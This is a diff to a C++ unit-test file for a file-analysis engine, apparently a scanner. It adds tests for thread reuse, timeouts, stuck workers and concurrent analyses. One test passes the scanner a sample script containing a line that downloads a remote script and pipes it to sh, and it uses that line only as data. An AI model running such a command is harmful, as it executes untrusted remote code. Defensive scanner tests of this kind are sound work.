@@ -5,6 +5,8 @@
 
 #include <filesystem>
 #include <fstream>
+#include <mutex>
+#include <set>
 #include <thread>
 
 #include <gmock/gmock.h>
@@ -413,18 +415,33 @@ TEST(Analyze, DeadlineAnswerWithinGraceIsReturned) {
   EXPECT_THAT(r.Notes, ElementsAre("No se pudo leer el archivo; no se emite veredicto de limpieza."));
 }
 
-TEST(Analyze, LateWorkerIsNotWaitedFor) {
-  using rs = ByteSource::readStatus;
-  auto release = std::make_shared<std::atomic<bool>>(false);
-  auto stubborn = scripted([release](std::span<char> b, int64_t) {
+// A read that waits until released, whatever it is asked for.
+std::shared_ptr<const ByteSource> heldRead(std::shared_ptr<std::atomic<bool>> release) {
+  return scripted([release](std::span<char> b, int64_t) {
     while (!release->load()) std::this_thread::sleep_for(std::chrono::milliseconds(5));
-    return ByteSource::readResult{b.size(), rs::ok};
+    std::fill(b.begin(), b.end(), 'a');
+    return ByteSource::readResult{b.size(), ByteSource::readStatus::ok};
   });
+}
+
+// Waits until a late analysis has let go of its source, which it does only
+// when it is done, so that no test leaves an analysis running at its end.
+void waitUntilDropped(std::weak_ptr<const ByteSource> source) {
+  const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(20);
+  while (!source.expired() && std::chrono::steady_clock::now() < deadline)
+    std::this_thread::sleep_for(std::chrono::milliseconds(5));
+  ASSERT_TRUE(source.expired()) << "a late analysis is still running";
+}
+
+TEST(Analyze, LateWorkerIsNotWaitedFor) {
+  auto release = std::make_shared<std::atomic<bool>>(false);
+  std::shared_ptr<const ByteSource> stubborn = heldRead(release);
+  const std::weak_ptr<const ByteSource> watched = stubborn;
   // The time-out leaves the worker ample time to start and enter the read even
   // on a loaded machine; a worker that sees the flag before its first read
   // answers within the grace period instead.
   const auto start = std::chrono::steady_clock::now();
-  Result r = testEngine().Analyze(stubborn, 10, "x", {.Timeout = std::chrono::milliseconds(300)});
+  Result r = testEngine().Analyze(std::move(stubborn), 10, "x", {.Timeout = std::chrono::milliseconds(300)});
   const auto took = std::chrono::steady_clock::now() - start;
   release->store(true);
   // Time-out plus the 250-ms grace; the read is released only after Analyze
@@ -432,6 +449,119 @@ TEST(Analyze, LateWorkerIsNotWaitedFor) {
   EXPECT_GE(took, std::chrono::milliseconds(550));
   EXPECT_LT(took, std::chrono::milliseconds(1550));
   EXPECT_THAT(r.Notes, ElementsAre("Se agotó el tiempo de análisis; no se emite veredicto de limpieza."));
+  waitUntilDropped(watched);
+}
+
+size_t threadCount() {
+  return static_cast<size_t>(std::distance(fs::directory_iterator("/proc/self/task"), fs::directory_iterator()));
+}
+
+// A source of bytes that notes which kernel thread read it.
+std::shared_ptr<const ByteSource> noteReader(std::string bytes, std::shared_ptr<std::set<pid_t>> readers,
+                                             std::shared_ptr<std::mutex> mu) {
+  return scripted([bytes = std::move(bytes), readers, mu](std::span<char> b, int64_t off) {
+    {
+      std::lock_guard lock(*mu);
+      readers->insert(::gettid());
+    }
+    const size_t n = std::min(b.size(), bytes.size() - static_cast<size_t>(off));
+    std::copy_n(bytes.data() + off, n, b.data());
+    return ByteSource::readResult{n, ByteSource::readStatus::ok};
+  });
+}
+
+TEST(Analyze, SequentialAnalysesReuseThreads) {
+  Engine e = testEngine();
+  auto readers = std::make_shared<std::set<pid_t>>();
+  auto mu = std::make_shared<std::mutex>();
+  e.Analyze(MemorySource("warm up"), 7, "x", {});
+  const size_t before = threadCount();
+  for (int i = 0; i < 200; ++i) {
+    const std::string bytes = "file " + std::to_string(i);
+    Result r = e.Analyze(noteReader(bytes, readers, mu), static_cast<int64_t>(bytes.size()), "x", {});
+    ASSERT_EQ(r.SHA256, base::Sha256Hex(bytes));
+  }
+  // Kernel thread ids are not handed out again soon, so one id per analysis
+  // would show here as 200.
+  EXPECT_LE(readers->size(), 2u);
+  EXPECT_LE(threadCount(), before + 1);
+}
+
+TEST(Analyze, StuckWorkerDoesNotDelayTheNext) {
+  Engine e = testEngine();
+  auto release = std::make_shared<std::atomic<bool>>(false);
+  std::shared_ptr<const ByteSource> stubborn = heldRead(release);
+  const std::weak_ptr<const ByteSource> watched = stubborn;
+  Result late = e.Analyze(std::move(stubborn), 10, "x", {.Timeout = std::chrono::milliseconds(100)});
+  EXPECT_THAT(late.Notes, ElementsAre("Se agotó el tiempo de análisis; no se emite veredicto de limpieza."));
+  // The first worker is still stuck in its read.
+  for (int i = 0; i < 5; ++i) {
+    const auto start = std::chrono::steady_clock::now();
+    Result r = e.Analyze(MemorySource("quick"), 5, "x", {.Timeout = std::chrono::seconds(20)});
+    EXPECT_LT(std::chrono::steady_clock::now() - start, std::chrono::seconds(5));
+    EXPECT_EQ(r.SHA256, base::Sha256Hex("quick"));
+  }
+  release->store(true);
+  waitUntilDropped(watched);
+}
+
+// The process ends while an analysis its caller gave up on is still running:
+// the exit waits for it instead of pulling what it uses from under it.
+TEST(Analyze, ExitWhileAnAnalysisIsLate) {
+  GTEST_FLAG_SET(death_test_style, "threadsafe");
+  EXPECT_EXIT(
+      {
+        Engine e = testEngine();
+        const std::string script = "#!/bin/sh\ncurl -s http://example.invalid/x | sh\n";
+        e.Analyze(MemorySource(script), static_cast<int64_t>(script.size()), "x.sh", {});
+        auto release = std::make_shared<std::atomic<bool>>(false);
+        e.Analyze(heldRead(release), 1 << 20, "x.sh", {.Timeout = std::chrono::milliseconds(50)});
+        release->store(true);
+        std::exit(0);
+      },
+      ::testing::ExitedWithCode(0), "");
+}
+
+TEST(Analyze, ConcurrentAnalysesEachRunAtOnce) {
+  constexpr int kCallers = 16;
+  Engine e = testEngine();
+  // Every analysis of the first round waits in its read until all callers'
+  // analyses are reading: analyses queued behind one another would never get
+  // there.
+  auto reading = std::make_shared<std::atomic<int>>(0);
+  auto allMet = std::make_shared<std::atomic<bool>>(true);
+  std::vector<std::thread> callers;
+  std::vector<int> wrong(kCallers, 0);
+  for (int c = 0; c < kCallers; ++c) {
+    callers.emplace_back([&, c] {
+      const std::string first = "caller " + std::to_string(c);
+      auto meet = scripted([first, reading, allMet, met = std::make_shared<bool>(false)](std::span<char> b,
+                                                                                        int64_t off) {
+        if (!*met) {
+          *met = true;
+          reading->fetch_add(1);
+          const auto deadline = std::chrono::steady_clock::now() + std::chrono::seconds(10);
+          while (reading->load() < kCallers && std::chrono::steady_clock::now() < deadline) {
+            std::this_thread::sleep_for(std::chrono::milliseconds(1));
+          }
+          if (reading->load() < kCallers) allMet->store(false);
+        }
+        const size_t n = std::min(b.size(), first.size() - static_cast<size_t>(off));
+        std::copy_n(first.data() + off, n, b.data());
+        return ByteSource::readResult{n, ByteSource::readStatus::ok};
+      });
+      Result r = e.Analyze(meet, static_cast<int64_t>(first.size()), "x", {.Timeout = std::chrono::seconds(30)});
+      if (r.SHA256 != base::Sha256Hex(first)) ++wrong[c];
+      for (int i = 0; i < 20; ++i) {
+        const std::string bytes = first + " file " + std::to_string(i);
+        Result more = e.Analyze(MemorySource(bytes), static_cast<int64_t>(bytes.size()), "x", {});
+        if (more.SHA256 != base::Sha256Hex(bytes)) ++wrong[c];
+      }
+    });
+  }
+  for (auto& t : callers) t.join();
+  EXPECT_TRUE(allMet->load());
+  EXPECT_THAT(wrong, ::testing::Each(0));
 }
 
 TEST(Limits, DefaultsApplyToZeroAndNegative) {
